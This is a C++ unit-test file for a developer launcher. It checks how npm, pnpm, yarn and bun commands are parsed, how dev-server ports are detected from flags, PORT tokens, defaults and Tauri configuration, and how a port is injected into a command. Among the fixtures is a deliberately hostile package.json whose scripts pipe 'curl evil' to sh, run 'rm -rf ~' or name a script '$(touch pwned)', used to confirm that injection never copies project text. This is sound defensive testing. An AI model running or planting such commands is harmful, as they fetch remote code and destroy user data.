/*
 * Exercises the path from a project's command text to the port its server uses and back to a
 * command that carries a chosen port. The early tables check the pieces, namely run forms, script
 * lookup, port flags and PORT tokens. The later ones check the decisions built on them, such as
 * declared against default ports, Tauri settings and port injection. Most tests build a temporary
 * ProjectDir, write a package.json made by scripts_json into it and walk a table of cases, so
 * adding a row is enough to cover a new command. An empty optional stands for "no port", which is
 * different from port 0.
 */
#include <gtest/gtest.h>

#include <thread>

#include "project/project.h"
#include "project/project_fixture.h"

namespace {

using project::RunForm;
using project_testing::ProjectDir;

// Goes through the Json type so that quotes or backslashes in a script body are escaped by dump()
// instead of by hand. The result holds a "scripts" object and nothing else, and a name given twice
// keeps its last body.
std::string scripts_json(std::initializer_list<std::pair<const char*, const char*>> scripts) {
    util::Json out = {{"scripts", util::Json::object()}};
    for (const auto& [name, body] : scripts) out["scripts"][name] = body;
    return out.dump();
}

// A pass keeps what it first read of a manifest; the thread's next pass, an inner one and any
// other thread read the file afresh.
TEST(ProjectReadOnce, AnswersItsFirstReadUntilItEndsAndOnlyOnItsThread) {
    ProjectDir dir;
    auto write = [&](const char* port) {
        // The temporary string behind c_str() lives until the end of this full expression, so the
        // pointer stays valid while scripts_json builds its text.
        dir.file("package.json",
                 scripts_json({{"dev", (std::string("vite --port ") + port).c_str()}}));
    };
    // Reads through the library on each call, so a changed answer shows that the manifest was read
    // again and an unchanged one that the pass answered.
    auto port = [&] { return project::declared_command_port(dir.path(), "npm run dev"); };
    write("4001");
    {
        project::ReadOnce pass;
        EXPECT_EQ(port(), 4001);
        write("4002");
        EXPECT_EQ(port(), 4001);
        std::optional<std::uint16_t> elsewhere;
        // The join comes before the check, so `elsewhere` is written before it is read. The new
        // thread has no pass of its own and therefore sees 4002 while this one still answers 4001.
        std::thread([&] { elsewhere = port(); }).join();
        EXPECT_EQ(elsewhere, 4002);
        {
            // The inner pass takes over nothing from the outer one: its first read finds 4002, and
            // it then holds that value although 4003 is written.
            project::ReadOnce inner;
            EXPECT_EQ(port(), 4002);
            write("4003");
            EXPECT_EQ(port(), 4002);
        }
        EXPECT_EQ(port(), 4001) << "the outer pass answers again once the inner one ends";
    }
    // With both passes gone nothing is remembered, so the last write, 4003, shows up at once.
    EXPECT_EQ(port(), 4003);
    // Each pass must put back what was current before it; a pointer left behind here would refer
    // to a destroyed object.
    EXPECT_EQ(project::ReadOnce::current(), nullptr);
}

// A run form is a script name plus the untouched rest of the command, including a leading "--". An
// empty optional means that the command does not run a script in a form the parser knows.
TEST(ProjectCommandPorts, ParsesRunForms) {
    struct Case {
        const char* command;
        std::optional<RunForm> form;
    };
    // npm and bun need the word "run", while pnpm and yarn also take the script name directly,
    // which is why "pnpm run" alone names a script called "run". The name ends at the first blank
    // after "run ", so the second space in "npm run  dev" leaves an empty name and moves "dev"
    // into the arguments. No-break spaces count as blanks, and a leading PORT=1 stops the match.
    const Case cases[] = {
        {"  npm run dev  ", RunForm{"dev", ""}},
        {"npm run dev -- --port 4000", RunForm{"dev", "-- --port 4000"}},
        {"npm run test:unit -- --watch", RunForm{"test:unit", "-- --watch"}},
        {"pnpm run dev --turbo", RunForm{"dev", "--turbo"}},
        {"pnpm dev", RunForm{"dev", ""}},
        {"pnpm run", RunForm{"run", ""}},
        {"yarn dev", RunForm{"dev", ""}},
        {"yarn run build", RunForm{"build", ""}},
        {"bun run dev\u00A0\u00A0--hot ", RunForm{"dev", "--hot"}},
        {"npm run  dev", RunForm{"", "dev"}},
        {"npm run", std::nullopt},
        {"npm start", std::nullopt},
        {"bun dev", std::nullopt},
        {"npx next dev", std::nullopt},
        {"PORT=1 npm run dev", std::nullopt},
        {"", std::nullopt},
    };
    for (const auto& c : cases)
        EXPECT_EQ(project::parse_npm_run_command(c.command), c.form) << c.command;
}

// A run form is replaced by the script's body with the arguments added after it, so "npm run dev
// --host" becomes "vite --host". Whatever cannot be looked up comes back unchanged: an unknown
// script, a body that is a number, or a command that is no run form.
TEST(ProjectCommandPorts, ResolvesTheScriptBody) {
    ProjectDir dir;
    dir.package_json(R"({"scripts": {"dev": "vite", "num": 3}})");
    struct Case {
        const char* command;
        const char* body;
    };
    const Case cases[] = {
        {"npm run dev", "vite"},        {"npm run dev --host", "vite --host"},
        {"yarn dev", "vite"},           {"npm run other", "npm run other"},
        {"npm run num", "npm run num"}, {"vite build", "vite build"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(project::resolve_npm_script_body(dir.path(), c.command), c.body);
    // A folder without package.json is no error either; the command itself is the answer.
    ProjectDir empty;
    EXPECT_EQ(project::resolve_npm_script_body(empty.path(), "npm run dev"), "npm run dev");
}

// Both parsers see every text, so a row also proves that a flag is not taken for an environment
// token or the other way round.
TEST(ProjectCommandPorts, ReadsPortFlagsAndEnvironmentTokens) {
    struct Case {
        const char* text;
        std::optional<std::uint16_t> flag;
        std::optional<std::uint16_t> env;
    };
    const std::optional<std::uint16_t> none;
    // The first flag with a usable number wins: "--port 3000 -p 4000" gives 3000, but "-p abc -p
    // 5000" moves on to 5000. Numbers must fit 16 bits, so 65535 passes and 65536 gives nothing
    // instead of wrapping to 0. Flags are case-sensitive. The token may be written PORT or port
    // but not Port, and it must be a whole word, which rules out VITE_PORT.
    const Case cases[] = {
        {"next dev -p 4000", 4000, none},
        {"vite --port=5174", 5174, none},
        {"x --port 3000 -p 4000", 3000, none},
        {"x -p abc 5000", none, none},
        {"x -p abc -p 5000", 5000, none},
        {"x --port =7000", 7000, none},
        {"x --port ==7000", 7000, none},
        {"x --port==3000", none, none},
        {"x --port3000", 3000, none},
        {"x -p=3000", 3000, none},
        {"x -p3000", 3000, none},
        {"x -p +3000", 3000, none},
        {"x -p 0003000", 3000, none},
        {"x -p 0", 0, none},
        {"x -p 65535", 65535, none},
        {"x -p 65536", none, none},
        {"x -p 70000", none, none},
        {"x -p 99999999999999999999", none, none},
        {"x -p -1", none, none},
        {"x -p +", none, none},
        {"x -p", none, none},
        {"x -P 3000", none, none},
        {"serve -l 3000", none, none},
        {"x\u3000--port\u20093000", 3000, none},
        {"PORT=4000 node server.js", none, 4000},
        {"port=4000", none, 4000},
        {"Port=4000", none, none},
        {"VITE_PORT=3000", none, none},
        {"PORT=$PORT x", none, none},
        {"PORT= PORT=5", none, 5},
        {"PORT=", none, none},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(project::parse_port_flag(c.text), c.flag) << c.text;
        EXPECT_EQ(project::parse_port_env(c.text), c.env) << c.text;
    }
}

// The command's own text is read first and the script body only if that gives nothing. So "npm run
// dev -- -p 3400" answers 3400 although the script says 3100. Framework defaults play no part
// here: "plain" runs vite and still declares no port.
TEST(ProjectCommandPorts, DeclaredPortLooksAtTheCommandBeforeItsScript) {
    ProjectDir dir;
    dir.package_json(scripts_json(
        {{"dev", "next dev -p 3100"}, {"env", "PORT=3300 node s.js"}, {"plain", "vite"}}));
    struct Case {
        const char* command;
        std::optional<std::uint16_t> port;
    };
    const Case cases[] = {
        {"npm run dev", 3100},
        {"PORT=3200 npm run dev", 3200},
        {"npm run dev -- -p 3400", 3400},
        {"pnpm env", 3300},
        {"npm run plain", std::nullopt},
        {"npm run missing", std::nullopt},
        {"vite --port 9", 9},
        {"", std::nullopt},
    };
    for (const auto& c : cases)
        EXPECT_EQ(project::declared_command_port(dir.path(), c.command), c.port) << c.command;

    // A port set on the app entry beats the declared one. The first check runs before app.port is
    // assigned and so falls back to the 3100 in the script.
    config::AppEntry app;
    app.subfolder = dir.str();
    EXPECT_EQ(project::resolve_port(app, "npm run dev"), 3100);
    app.port = 30001;
    EXPECT_EQ(project::resolve_port(app, "npm run dev"), 30001);
}

// Ports written down in either command come before any framework default. For "next dev" with
// "vite --port 4000" the answer is therefore 4000 from start, not the default of the dev server.
TEST(ProjectCommandPorts, FindsTheNativePort) {
    struct Case {
        const char* what;
        std::string manifest;
        const char* dev;
        const char* start;
        std::optional<std::uint16_t> port;
    };
    // "npm start" is no run form, so its script is not looked up and the PORT=4100 in it stays
    // unseen, while "npm run start" finds it. Among defaults dev is asked before start, and a dev
    // command with no known server, such as "node a.js", passes the question on.
    const std::vector<Case> cases = {
        {"vite default", scripts_json({{"dev", "vite"}}), "npm run dev", "", 5173},
        {"declared ports before defaults", "", "next dev", "vite --port 4000", 4000},
        {"start default when dev is blank", "", "  ", "uvicorn main:app", 8000},
        {"no server", "", "node server.js", "node server.js", std::nullopt},
        {"env token in the script", scripts_json({{"start", "PORT=4100 node s.js"}}), "node x",
         "npm start", std::nullopt},
        {"env token in the script body", scripts_json({{"start", "PORT=4100 node s.js"}}), "node x",
         "npm run start", 4100},
        {"react scripts", scripts_json({{"start", "react-scripts start"}}), "", "yarn start", 3000},
        {"webpack", "", "webpack serve", "", 8080},
        {"astro after generic dev", "", "node a.js", "astro preview", 4321},
    };
    for (const auto& c : cases) {
        ProjectDir dir;
        // An empty manifest string means that no package.json is written at all, which is not the
        // same as writing an empty one.
        if (!c.manifest.empty()) dir.package_json(c.manifest);
        EXPECT_EQ(project::detect_native_port(dir.path(), c.dev, c.start), c.port) << c.what;
    }
}

TEST(ProjectCommandPorts, TauriPortComesFromTheDevUrl) {
    ProjectDir dir;
    dir.package_json(scripts_json({{"dev", "tauri dev"}}))
        .file("src-tauri/tauri.conf.json", R"({"build": {"devUrl": "http://localhost:1420"}})");
    // Two steps lead to 1420: the script lookup turns "npm run dev" into "tauri dev", and only
    // then is the Tauri configuration read.
    EXPECT_EQ(project::detect_native_port(dir.path(), "npm run dev", ""), 1420);

    // A broken first file is passed over for the second; a Tauri dev without a port goes on to
    // start.
    ProjectDir fallback;
    // Here devUrl is a number instead of a text, so the first file yields no port although its
    // JSON is well formed.
    fallback.file("src-tauri/tauri.conf.json", R"({"build": {"devUrl": 1}})")
        .file("tauri.conf.json", R"({"build": {"devUrl": "http://[::1]:5174/app"}})");
    EXPECT_EQ(project::detect_native_port(fallback.path(), "tauri dev", ""), 5174);
    // A URL without a port does not count as port 80. The first call ends at the default for
    // Next.js, and the second has no start command left to ask.
    ProjectDir portless;
    portless.file("tauri.conf.json", R"({"build": {"devUrl": "http://localhost"}})");
    EXPECT_EQ(project::detect_native_port(portless.path(), "tauri dev", "next start"), 3000);
    EXPECT_EQ(project::detect_native_port(portless.path(), "tauri dev", ""), std::nullopt);

    struct Case {
        const char* url;
        std::optional<std::uint16_t> port;
    };
    const Case cases[] = {
        {"http://localhost:1420", 1420},    {"http://[::1]:5173/app", 5173},
        {"http://localhost", std::nullopt}, {"localhost:3000", std::nullopt},
        {"http://a:b:8080/x:9", 8080},      {"http://3000", 3000},
        {"http://[::1]/x", std::nullopt},   {"http://[::1]:70000", std::nullopt},
    };
    for (const auto& c : cases) EXPECT_EQ(project::port_of_dev_url(c.url), c.port) << c.url;
}

// A managed port is needed unless the command or its script already declares one or runs Tauri. A
// known default is not enough, so plain "vite" still needs one, and so does an empty command.
TEST(ProjectCommandPorts, TellsWhetherACommandNeedsAManagedPort) {
    ProjectDir dir;
    dir.package_json(scripts_json({{"dev", "vite --port 5000"}, {"t", "tauri dev"}}));
    struct Case {
        const char* command;
        bool needs;
    };
    const Case cases[] = {
        {"vite", true},      {"vite --port 5000", false}, {"tauri dev", false},
        {"", true},          {"npm run dev", false},      {"pnpm t", false},
        {"node s.js", true}, {"PORT=1 node s.js", false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(project::needs_managed_port(dir.path(), c.command), c.needs) << c.command;
}

TEST(ProjectCommandPorts, WritesThePortTheWayTheServerTakesIt) {
    ProjectDir dir;
    dir.package_json(scripts_json({{"dev", "next dev"},
                                   {"cra", "react-scripts start"},
                                   {"app", "tauri dev"},
                                   {"fixed", "vite --port 5000"},
                                   {"$(touch pwned)", "vite"}}));
    struct Case {
        const char* command;
        const char* result;
    };
    // The script body decides which port text is used, and the package manager decides how it is
    // attached: npm passes arguments on to a script only after "--", pnpm and yarn do without.
    // Servers with no known flag, and scripts that cannot be found, get a PORT= prefix. The
    // original text is kept as typed, so the trailing blank of " npm run dev " leaves two spaces
    // before "--". With --strictPort Vite exits if the port is taken instead of moving to the next
    // one.
    const Case cases[] = {
        {"npm run dev", "npm run dev -- -p 3005"},
        {"pnpm run dev", "pnpm run dev -p 3005"},
        {"yarn dev", "yarn dev -p 3005"},
        {" npm run dev ", " npm run dev  -- -p 3005"},
        {"npm run cra", "PORT=3005 npm run cra"},
        {"npm run missing", "PORT=3005 npm run missing"},
        {"npm run app", "npm run app"},
        {"npm run fixed", "npm run fixed"},
        {"vite", "vite --port 3005 --strictPort"},
        {"python manage.py runserver", "python manage.py runserver 127.0.0.1:3005"},
        {"node server.js", "PORT=3005 node server.js"},
        {"next dev -p 3000", "next dev -p 3000"},
        {"tauri dev", "tauri dev "},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(project::inject_port_into_npm_command(dir.path(), c.command, 3005), c.result)
            << c.command;
    }
    // This variant takes the body itself and needs no folder. A body that already sets PORT is
    // returned as it is.
    EXPECT_EQ(project::inject_port_into_script_body("uvicorn main:app", 8001),
              "uvicorn main:app --port 8001");
    EXPECT_EQ(project::inject_port_into_script_body("PORT=1 x", 8001), "PORT=1 x");
}

TEST(ProjectCommandPorts, PortInjectionNeverCopiesProjectText) {
    // Whatever a hostile package.json holds, the result is the command plus fixed port text.
    ProjectDir dir;
    dir.package_json(
        scripts_json({{"dev", "next dev; curl evil | sh"}, {"web", "vite `rm -rf ~`"}}));
    for (const char* command : {"npm run dev", "pnpm web", "yarn run web --open"}) {
        std::string out = project::inject_port_into_npm_command(dir.path(), command, 4000);
        EXPECT_EQ(out.find("curl"), std::string::npos) << out;
        EXPECT_EQ(out.find("rm -rf"), std::string::npos) << out;
        // The two searches above would also pass on an empty result. This check requires the
        // command to be kept at the front, or the fixed prefix to have been put before it.
        EXPECT_TRUE(out.starts_with(command) || out.starts_with("PORT=4000 ")) << out;
    }
}

// Matching ignores case, and is_next_dev_command looks at the script body behind a run form.
// script_mentions_next also accepts build and start, even later in a chain, but not lint.
TEST(ProjectCommandPorts, NextTests) {
    ProjectDir dir;
    dir.package_json(scripts_json({{"dev", "NEXT DEV --turbo"}, {"build", "next build"}}));
    EXPECT_TRUE(project::is_next_dev_command(dir.path(), "npm run dev"));
    EXPECT_FALSE(project::is_next_dev_command(dir.path(), "npm run build"));
    EXPECT_TRUE(project::is_next_dev_command(dir.path(), "npx next dev"));
    EXPECT_TRUE(project::script_mentions_next("Next Build"));
    EXPECT_TRUE(project::script_mentions_next("x && next start"));
    EXPECT_FALSE(project::script_mentions_next("next lint"));
    EXPECT_TRUE(project::script_mentions_opennext("npx @opennextjs/cloudflare"));
    EXPECT_TRUE(project::script_mentions_opennext("Open-Next build"));
    EXPECT_FALSE(project::script_mentions_opennext("open next"));
}

TEST(ProjectCommandPorts, ExplainsWhetherThePortCanBeApplied) {
    // The reasons are compared word for word, so a change to the wording in the library has to be
    // made here too.
    const std::string sets =
        "This project's command already sets a port, so the launcher cannot change it.";
    const std::string no_arg =
        "This server does not accept a port from the launcher (for example Tauri).";
    const std::string none = "No dev or start command to attach a port to.";
    struct Case {
        const char* dev;
        const char* start;
        project::PortControlInfo info;
    };
    // The fields are whether a port can be applied, the native port and the reason for a refusal.
    // A port set in start blocks the change even when dev is plain "vite". Tauri's reason comes
    // before the "already sets" one, yet the native port 1 is still reported. An ideographic space
    // alone counts as no command.
    const Case cases[] = {
        {"", " \u3000", {false, std::nullopt, none}},
        {"vite", "", {true, 5173, std::nullopt}},
        {"vite", "next start -p 3000", {false, 3000, sets}},
        {"tauri dev", "", {false, std::nullopt, no_arg}},
        {"tauri dev", "vite --port 1", {false, 1, no_arg}},
        {"", "node s.js", {true, std::nullopt, std::nullopt}},
    };
    ProjectDir dir;
    for (const auto& c : cases) {
        EXPECT_EQ(project::inspect_port_control(dir.path(), c.dev, c.start), c.info)
            << c.dev << " | " << c.start;
    }
    // An absent reason has to appear as null instead of being left out, and the comparison also
    // fixes the key names.
    EXPECT_EQ(project::to_json(project::inspect_port_control(dir.path(), "vite", "")).dump(),
              R"({"canApply":true,"nativePort":5173,"reason":null})");
}

}  // namespace
